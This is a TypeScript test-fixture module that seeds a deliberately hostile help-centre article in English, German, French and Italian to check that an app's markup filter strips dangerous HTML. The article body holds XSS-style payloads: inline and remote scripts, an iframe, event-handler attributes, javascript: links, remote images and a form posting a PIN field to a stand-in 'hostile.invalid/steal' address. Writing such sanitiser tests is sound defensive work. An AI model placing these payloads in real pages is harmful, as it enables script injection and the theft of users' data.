/**
 * Articles seeded for tests beside the fixed content: the hostile article carries what a help centre's
 * markup must never be allowed to do in the app (scripts, frames, inline handlers, `javascript:` links,
 * forms, styles, images from other origins), between plain paragraphs that should be all that shows.
 */
import type { OperatorData, SeededArticle } from '../state';
import { articleUrl, helpCenterContent, type ApiHelpCenterArticle, type HelpCenterLanguage } from './content';

export const HOSTILE_ARTICLE_ID = 9001;

/** Where the hostile markup points: a reserved name that never resolves, so any request to it is a leak. */
export const HOSTILE_ORIGIN = 'https://hostile.invalid';

const hostileTexts: Record<HelpCenterLanguage, { title: string; before: string; after: string }> = {
  en: {
    title: 'Markup safety check',
    before: 'This article tests the markup filter.',
    after: 'Only these two paragraphs belong here.',
  },
  de: {
    title: 'Prüfung des Markups',
    before: 'Dieser Artikel prüft den Markup-Filter.',
    after: 'Nur diese beiden Absätze gehören hierher.',
  },
  fr: {
    title: 'Contrôle du balisage',
    before: 'Cet article teste le filtre de balisage.',
    after: 'Seuls ces deux paragraphes ont leur place ici.',
  },
  it: {
    title: 'Controllo del markup',
    before: 'Questo articolo verifica il filtro del markup.',
    after: 'Solo questi due paragrafi appartengono qui.',
  },
};

function hostileBody(language: HelpCenterLanguage): string {
  const texts = hostileTexts[language];
  return [
    `<p>${texts.before}</p>`,
    `<script>window.__hostile = 'script';</script>`,
    `<script src="${HOSTILE_ORIGIN}/script.js"></script>`,
    `<iframe src="${HOSTILE_ORIGIN}/frame.html"></iframe>`,
    `<style>body { display: none; }</style>`,
    `<p onclick="window.__hostile = 'onclick'" onmouseover="window.__hostile = 'onmouseover'">Handlers</p>`,
    `<a href="javascript:window.__hostile = 'link'">javascript: link</a>`,
    `<a href="JaVaScRiPt:window.__hostile = 'mixed-case link'">mixed-case link</a>`,
    `<img src="${HOSTILE_ORIGIN}/pixel.png" alt="remote image">`,
    `<img src="http://hostile.invalid/plain.png" alt="plain-http image">`,
    `<img src="x" onerror="window.__hostile = 'onerror'" alt="broken image">`,
    `<form action="${HOSTILE_ORIGIN}/steal"><input name="pin"><button>Send</button></form>`,
    `<p>${texts.after}</p>`,
  ].join('\n');
}

function articleOf(seeded: SeededArticle, language: HelpCenterLanguage): ApiHelpCenterArticle {
  const fixed = helpCenterContent[language].articles.get(seeded.categoryId) ?? [];
  return {
    id: seeded.id,
    category_id: seeded.categoryId,
    title: hostileTexts[language].title,
    body: hostileBody(language),
    locale: language,
    position: fixed.length,
    html_url: articleUrl(language, seeded.id),
    created_at: '2025-03-03T09:30:00Z',
    updated_at: '2025-03-03T09:30:00Z',
  };
}

/** Seeds the hostile article into the first category (once; seeding again changes nothing). */
export function seedHostileArticle(data: OperatorData): SeededArticle {
  const existing = data.seededArticles.find((article) => article.kind === 'hostile');
  if (existing) return existing;
  const categoryId = helpCenterContent.en.categories[0]?.id ?? 0;
  const seeded: SeededArticle = { kind: 'hostile', id: HOSTILE_ARTICLE_ID, categoryId };
  data.seededArticles.push(seeded);
  return seeded;
}

/** The seeded articles in one language, of one category or of all. */
export function seededArticles(
  data: OperatorData,
  language: HelpCenterLanguage,
  categoryId?: number,
): ApiHelpCenterArticle[] {
  return data.seededArticles
    .filter((seeded) => categoryId === undefined || seeded.categoryId === categoryId)
    .map((seeded) => articleOf(seeded, language));
}

/** The hostile article's title in every language, for the tests that look for it. */
export function hostileArticleTitles(): Record<HelpCenterLanguage, string> {
  return {
    en: hostileTexts.en.title,
    de: hostileTexts.de.title,
    fr: hostileTexts.fr.title,
    it: hostileTexts.it.title,
  };
}
